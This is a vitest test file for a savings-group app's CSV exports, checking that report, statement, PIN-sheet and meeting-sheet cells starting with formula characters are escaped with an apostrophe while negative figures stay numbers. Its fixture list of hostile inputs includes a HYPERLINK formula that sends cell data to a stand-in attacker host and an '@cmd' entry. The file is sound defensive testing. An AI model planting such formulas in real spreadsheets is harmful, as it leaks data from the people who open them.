import { beforeAll, describe, expect, it } from 'vitest';
import type { ImportResult, MemberStatement, Profile, ShareOutPreview } from '../../../common/contract.ts';
import { loadFullCatalogue } from '../i18n/translator';
import { statementDocument } from '../member/statement.ts';
import { meetingSheet } from '../officer/meetingDay.ts';
import { pinSheetDocument } from '../officer/members.ts';
import { REPORTS } from './catalogue.ts';
import { csvText, toCsv, type ReportDocument } from './document.ts';
import { shareOutDocument } from './groupHealth.ts';

// Text a spreadsheet would otherwise run: each kind of first character once.
const HOSTILE = ['=HYPERLINK("http://evil.example/?"&A1,"Click me")', '+SUM(1,2)', '-2+3', '@cmd', '\tTab', '\rReturn'];
const evil = (i: number) => HOSTILE[i % HOSTILE.length]!;

/** The cells of a CSV text, quotes undone (every cell is quoted, so commas and line ends inside stay). */
function cells(csv: string): string[] {
  const out: string[] = [];
  for (const m of csv.replace(/^\uFEFF/, '').matchAll(/"((?:[^"]|"")*)"/g)) out.push(m[1]!.replaceAll('""', '"'));
  return out;
}

const FORMULA_START = /^[=+\-@\t\r]/;
const FIGURE = /^-?\d{1,3}(,\d{3})*$/;

const PROFILE: Profile = {
  can: { 'report.view': true },
  roles: ['MEMBER', 'ACCOUNTANT'],
  member: { id: 'm1', full_name: evil(0), member_no: 'M001' },
  tenant: { id: 'g1', name: evil(1), code: 'TWY', status: 'ACTIVE' },
  user: { id: 'u1', name: evil(0), phone: '0788100001' },
};

const members = HOSTILE.map((name, i) => ({
  id: `m${i + 1}`,
  member_no: `M00${i + 1}`,
  full_name: name,
  phone: `+25078810000${i}`,
  status: 'ACTIVE',
  has_received_pot: false,
  savings: 1000 * (i + 1),
  shares: 1,
}));

const REPLIES: Record<string, unknown> = {
  '/v1/members': { members },
  '/v1/ledger': {
    entries: HOSTILE.map((memo, i) => ({ id: `e${i}`, entry_no: i + 1, occurred_on: '2025-03-05', kind: 'EXPENSE', amount: -500 * (i + 1), cash: -500 * (i + 1), memo })),
  },
  '/v1/dashboard': {
    available_cash: -1500,
    total_member_savings: 21000,
    pot_held: 0,
    loans_outstanding: 0,
    interest_earned: 0,
    fines_collected: 0,
    expenses: 4000,
    outstanding_fines: 0,
  },
  '/v1/reports/trial-balance': {
    rows: HOSTILE.map((name, i) => ({ code: `${1000 + i}`, name, debit: i, credit: 0 })),
    total_debit: 15,
    total_credit: 15,
    balanced: true,
    generated_on: '2025-03-17',
  },
  '/v1/reports/income-expenditure?from=2025-03-01&to=2025-03-17': {
    from: '2025-03-01',
    to: '2025-03-17',
    income: [{ label: evil(2), amount: 100 }],
    expenses: HOSTILE.map((label, i) => ({ label, amount: 100 * (i + 1) })),
    total_income: 100,
    total_expenses: 2100,
    surplus: -2000,
    basis: 'Counted from the ledger entries dated in the period.',
  },
  '/v1/loans': { loans: members.map((m, i) => ({ id: `l${i}`, member_id: m.id, status: 'DISBURSED', principal: 1000, principal_repaid: 0, interest_paid: 0, principal_outstanding: 1000 })) },
  '/v1/fines': { fines: HOSTILE.map((reason, i) => ({ id: `f${i}`, member_id: `m${i + 1}`, status: 'ISSUED', category: 'OTHER', reason, amount: 500, paid: 0, waived: 0 })) },
  '/v1/rotation': { slots: HOSTILE.map((full_name, i) => ({ round_no: i + 1, full_name, collected: 100, paid_out: false })) },
};

async function reportDocuments(): Promise<[string, ReportDocument][]> {
  const built = await Promise.all(
    REPORTS.map(async (r): Promise<[string, ReportDocument]> => [
      r.id,
      await r.build({
        profile: PROFILE,
        from: '2025-03-01',
        to: '2025-03-17',
        today: '2025-03-17',
        get: async <T,>(path: string) => {
          // A page of the ledger is asked for with its days and size: the fixture is one page.
          const route = path.startsWith('/v1/ledger?') ? '/v1/ledger' : path;
          if (!(route in REPLIES)) throw new Error(`no reply for ${path}`);
          return REPLIES[route] as T;
        },
      }),
    ]),
  );
  const statement = {
    group: { name: evil(0), code: 'TWY' },
    member: { full_name: evil(3), member_no: 'M001' },
    generated_on: '2025-03-17',
    savings_balance: 1000,
    loan_balance: 0,
    outstanding_fines: 0,
    lines: [{ occurred_on: '2025-03-01', receipt_no: evil(4), kind: 'WITHDRAWAL', amount: 2500 }],
  } as unknown as MemberStatement;
  const pins = HOSTILE.map((full_name, i) => ({ member_no: `M${i}`, full_name, phone: evil(i + 1), temp_pin: '482613', status: 'CREATED' })) as unknown as ImportResult[];
  const preview = {
    income: 100,
    expenses: 300,
    distributable: -200,
    total_savings: 21000,
    basis: 'Preview',
    members: HOSTILE.map((name, i) => ({ name, savings: 1000 * i, share: -10 * i })),
  } as unknown as ShareOutPreview;
  const sheet = meetingSheet({
    group: { name: evil(5), code: 'TWY' },
    meeting: { title: evil(0), held_on: '2025-03-17' },
    lines: HOSTILE.map((member_name) => ({ member_name, kind: 'REGULAR' as const, amount: 1000, method: 'CASH' as const })),
    preparedBy: evil(1),
    waiting: 0,
  });
  return [
    ...built,
    ['statement', statementDocument(statement)],
    ['pin sheet', pinSheetDocument(pins, evil(2), '2025-03-17')],
    ['share-out', shareOutDocument(preview, evil(3), new Date('2025-03-17T10:00:00Z'))],
    ['meeting sheet', sheet],
  ];
}
beforeAll(() => loadFullCatalogue());

describe('CSV exports', () => {
  it('write text a spreadsheet would run as a formula behind an apostrophe, in every document', async () => {
    for (const [name, doc] of await reportDocuments()) {
      const all = cells(toCsv(doc, new Date('2025-03-17T10:00:00Z')));
      const running = all.filter((c) => FORMULA_START.test(c) && !FIGURE.test(c));
      expect(running, name).toEqual([]);
      // Each document carries some of the hostile text, shown as text.
      expect(all.some((c) => HOSTILE.some((h) => c === `'${h}`)), name).toBe(true);
    }
  });

  it('keep figures, negative ones included, as numbers', async () => {
    const docs = new Map(await reportDocuments());
    const csv = (id: string) => cells(toCsv(docs.get(id)!));
    expect(csv('cashbook')).toEqual(expect.arrayContaining(['-500', '-3,000', 'Money out 10,500', '-10,500']));
    expect(csv('ie')).toEqual(expect.arrayContaining(['-2,000']));
    expect(csv('share-out')).toEqual(expect.arrayContaining(['-50']));
  });

  it.each([
    ['=1+1', "'=1+1"],
    ['-', "'-"],
    ['-5,000', '-5,000'],
    ['-12.5', '-12.5'],
    ['- 5', "'- 5"],
    ['-5 RWF', "'-5 RWF"],
    ['Jeanne = treasurer', 'Jeanne = treasurer'],
    [-5000, '-5000'],
    [17, '17'],
  ])('write %j as %j', (cell, written) => {
    expect(csvText(cell)).toBe(written);
  });
});
